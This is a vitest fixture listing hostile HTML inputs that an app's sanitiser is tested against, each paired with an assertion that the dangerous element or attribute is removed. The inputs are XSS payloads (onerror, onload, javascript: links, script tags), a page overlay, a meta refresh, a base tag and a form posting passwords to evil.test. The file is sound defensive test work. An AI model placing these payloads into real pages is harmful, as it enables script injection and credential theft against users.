// HTML that was seen to restyle, cover, navigate or script the app when placed
// in its page: every place that puts member or server HTML into the page is
// checked against it. Each check runs on the element that holds the result.
import { expect } from 'vitest';

export const hostileHtml: [string, string, (page: HTMLElement) => void][] = [
  [
    'a style element after text',
    'x<style>ion-app{visibility:hidden}</style>',
    (p) => expect(p.querySelector('style')).toBeNull(),
  ],
  [
    'a form that posts a password elsewhere',
    '<form action="https://evil.test/steal" method="post"><input type="password"><button>Sign in</button></form>',
    (p) => expect(p.querySelector('form, input, button')).toBeNull(),
  ],
  [
    'a fixed cover above everything',
    '<div style="position:fixed;inset:0;z-index:2147483647">cover</div>',
    (p) => expect(p.querySelector('[style]')).toBeNull(),
  ],
  [
    'an image with onerror',
    '<img src="https://x.test/a.png" onerror="alert(1)">',
    (p) => expect(p.querySelector('[onerror]')).toBeNull(),
  ],
  [
    'a javascript: link',
    '<a href="javascript:alert(1)">go</a>',
    (p) => expect(p.querySelector('a')?.hasAttribute('href')).toBe(false),
  ],
  [
    'a javascript: address in SVG xlink:href',
    '<svg><a xlink:href="javascript:alert(1)"><text>go</text></a></svg>',
    (p) => expect(p.innerHTML).not.toContain('javascript:'),
  ],
  [
    'an SVG with onload',
    '<svg onload="alert(1)"><circle r="2"/></svg>',
    (p) => expect(p.innerHTML).not.toContain('onload'),
  ],
  ['a frame', '<iframe src="https://evil.test"></iframe>', (p) => expect(p.querySelector('iframe')).toBeNull()],
  [
    'a refresh to another page',
    '<meta http-equiv="refresh" content="0;url=https://evil.test">',
    (p) => expect(p.querySelector('meta')).toBeNull(),
  ],
  ['a base address', '<base href="https://evil.test/">', (p) => expect(p.querySelector('base')).toBeNull()],
  ['a script', '<p>hi</p><script>alert(1)</script>', (p) => expect(p.querySelector('script')).toBeNull()],
  [
    'an app link scheme',
    '<a href="intent://x#Intent;end">open</a>',
    (p) => expect(p.querySelector('a')?.hasAttribute('href')).toBe(false),
  ],
];
